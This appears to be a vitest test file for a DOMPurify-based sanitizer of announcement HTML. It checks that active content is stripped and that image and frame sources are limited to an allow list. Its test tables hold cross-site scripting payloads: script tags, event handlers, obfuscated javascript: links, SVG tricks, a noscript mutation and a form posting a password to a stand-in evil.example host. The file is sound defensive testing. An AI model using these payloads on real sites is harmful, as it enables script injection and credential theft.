/*
 * Feeds hostile and ordinary announcement HTML through the rich text sanitizer under vitest and
 * checks what is left. The tests share one jsdom window, one DOMPurify instance and one policy.
 * Structural checks parse the cleaned text again in that window and look at the elements and
 * attributes that result, because markup can change its meaning on a second reading. Where the
 * exact remainder matters, the output string itself is compared.
 */
import createDOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';
import { describe, expect, it } from 'vitest';
import { createRichTextSanitizer } from './richText';

const BASE = 'http://bo.test:8080/';
/**
 * The starred entry admits sub-domains and norvane.cn itself, over http only. The host is compared
 * together with its port, so another port would not match.
 */
const policy = { allow: ['http://bo.test:8080', 'http://*.norvane.cn'], base: BASE };

function make() {
  const { window } = new JSDOM('<!doctype html><body></body>');
  // The sanitizer adds its hooks to the instance it is given, so a second call on the same
  // instance would stack them; each call here builds a fresh window and instance.
  return { sanitize: createRichTextSanitizer(createDOMPurify(window as never), policy), window };
}
const { sanitize, window } = make();

/** what a page built from the output would hold */
function parse(html: string) {
  const doc = new window.DOMParser().parseFromString(`<body>${sanitize(html)}</body>`, 'text/html');
  // Elements come in document order, which lets a test compare the whole tag list.
  const all = [...doc.body.querySelectorAll('*')];
  return {
    doc,
    tags: all.map((e) => e.tagName.toLowerCase()),
    attrs: all.flatMap((e) => [...e.attributes].map((a) => [a.name.toLowerCase(), a.value] as const)),
  };
}

/**
 * iframe is not listed because a frame with an allowed source may stay; frames are judged by their
 * attributes instead.
 */
const ACTIVE_TAGS = [
  'script',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'meta',
  'object',
  'embed',
  'base',
  'link',
  'style',
];

describe('rich text sanitizer', () => {
  it.each<[string, string]>([
    ['a script', '<p>hi</p><script>alert(1)</script>'],
    ['a script split by a comment', '<scr<!-- -->ipt>alert(1)</script>'],
    ['an image with onerror', '<img src="x" onerror="alert(1)">'],
    [
      'handlers on ordinary tags',
      '<p onclick="alert(1)" onmouseover="alert(2)">x</p><body onload="alert(3)">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link with entities and case', '<a href="JaVa&#x09;script&colon;alert(1)">x</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
    ['an iframe with a javascript: source', '<iframe src="javascript:alert(1)"></iframe>'],
    ['an SVG script', '<svg><script>alert(1)</script><circle onload="alert(2)" r="4"/></svg>'],
    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    [
      'SVG animation setting a link',
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
    ],
    [
      'a form',
      '<form action="http://evil.example/"><input name="p"><button formaction="javascript:alert(1)">go</button></form>',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>x</p>'],
    ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
    [
      'a style tag and a CSS address',
      '<style>body{background:url(javascript:alert(1))}</style><p style="background:url(http://evil.example/t.png)">x</p>',
    ],
    ['mutation through a noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a base tag', '<base href="javascript:alert(1)//"><a href="/x">x</a>'],
  ])('leaves nothing active of %s', (_n, html) => {
    const { tags, attrs } = parse(html);
    for (const t of ACTIVE_TAGS) expect(tags).not.toContain(t);
    for (const [name, value] of attrs) {
      expect(name.startsWith('on'), `handler ${name}`).toBe(false);
      expect(name).not.toBe('srcdoc');
      expect(name).not.toBe('formaction');
      // Whitespace and case are evened out first: the entity case decodes to "JaVa", a tab and
      // "script:alert(1)", which becomes "javascript:alert(1)" and would be caught.
      expect(value.replace(/\s/g, '').toLowerCase()).not.toMatch(/^(javascript|data|vbscript):/);
      if (name === 'style') expect(value).not.toMatch(/url\s*\(/i);
    }
  });

  it('keeps the formatting of real announcements', () => {
    const html =
      '<h3>通知</h3><p style="text-align:right"><strong>加粗</strong><br>第二行</p><ol><li>一</li></ol>' +
      '<table border="1"><tr><th>日期</th></tr><tr><td>4 月 4 日</td></tr></table><blockquote>引用</blockquote>';
    const { tags, attrs } = parse(html);
    // The source has no tbody; the HTML parser inserts it around rows placed directly in a table.
    expect(tags).toEqual([
      'h3',
      'p',
      'strong',
      'br',
      'ol',
      'li',
      'table',
      'tbody',
      'tr',
      'th',
      'tr',
      'td',
      'blockquote',
    ]);
    expect(attrs).toContainEqual(['style', 'text-align:right']);
  });

  // The second column is the src expected afterwards, null when it was removed.
  // "//evil.example/a.png" takes http from the base but names a foreign host, the https address
  // differs from the server's origin by its scheme, and "norvane.cn.evil.example" does not end in
  // ".norvane.cn".
  it.each<[string, string | null]>([
    ['oa/archives/bulletinImage/team.svg', BASE + 'oa/archives/bulletinImage/team.svg'],
    ['/img/a.png', BASE + 'img/a.png'],
    ['http://bo.test:8080/img/a.png', BASE + 'img/a.png'],
    ['http://cdn.norvane.cn/a.png', 'http://cdn.norvane.cn/a.png'],
    ['http://evil.example/track.png', null],
    ['https://bo.test:8080/a.png', null],
    ['//evil.example/a.png', null],
    ['http://norvane.cn.evil.example/a.png', null],
  ])('an image from %s keeps the address %s', (src, kept) => {
    // A refused address costs the image only its src, so the element and its alt text are still
    // there to query.
    const img = parse(`<img src="${src}" alt="图">`).doc.querySelector('img')!;
    expect(img.getAttribute('src')).toBe(kept);
    expect(img.getAttribute('alt')).toBe('图');
  });

  it('frames load only allowed pages, sandboxed; a frame with nothing allowed to show goes', () => {
    // Only the first frame keeps a src, through the starred entry. The others end up without one,
    // by refusal, by the ban on srcdoc or from the start, and the hook removes such frames.
    const { doc } = parse(
      '<iframe src="http://docs.norvane.cn/page"></iframe><iframe src="http://evil.example/"></iframe>' +
        '<iframe srcdoc="<p>x</p>"></iframe><iframe></iframe>',
    );
    const frames = [...doc.querySelectorAll('iframe')];
    expect(frames).toHaveLength(1);
    expect(frames[0].getAttribute('src')).toBe('http://docs.norvane.cn/page');
    // An empty sandbox value applies every restriction; a missing attribute would read as null.
    expect(frames[0].getAttribute('sandbox')).toBe('');
  });

  // Removed tags differ in what happens to their text: legend and label leave theirs behind, while
  // button, select, textarea and output take it with them. Hence "登录密码" remains without the
  // option's "一".
  it.each<[string, string, string]>([
    [
      'a form with a field and a button',
      '<p>正文</p><form action="http://evil.example/steal"><input name="pwd" value="123456"><button>提交</button></form>',
      '<p>正文</p>',
    ],
    [
      'a framed group with a caption, a label and a choice',
      '<fieldset><legend>登录</legend><label>密码</label><select><option>一</option></select></fieldset>',
      '登录密码',
    ],
    ['a text area and an output', '<p>a</p><textarea>请输入</textarea><output>0</output>', '<p>a</p>'],
    ['a frame whose page was refused', '<p>b</p><iframe srcdoc="<script>x</script>"></iframe>', '<p>b</p>'],
  ])('leaves no remnant of %s', (_n, html, left) => {
    expect(sanitize(html)).toBe(left);
  });

  it('links open outside the app and cannot reach back into it', () => {
    // example.com is not in the policy, yet the link keeps its address: the allow list governs
    // loaded resources, not links. The given target is overwritten.
    const a = parse('<a href="https://example.com/x" target="_self">x</a>').doc.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://example.com/x');
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('takes anything, also no text at all', () => {
    expect(sanitize('')).toBe('');
    // A missing value is turned into an empty string first; plain String() would show the word
    // "undefined".
    expect(sanitize(undefined as unknown as string)).toBe('');
    expect(sanitize('纯文本 & <b>粗</b>')).toBe('纯文本 &amp; <b>粗</b>');
  });
});
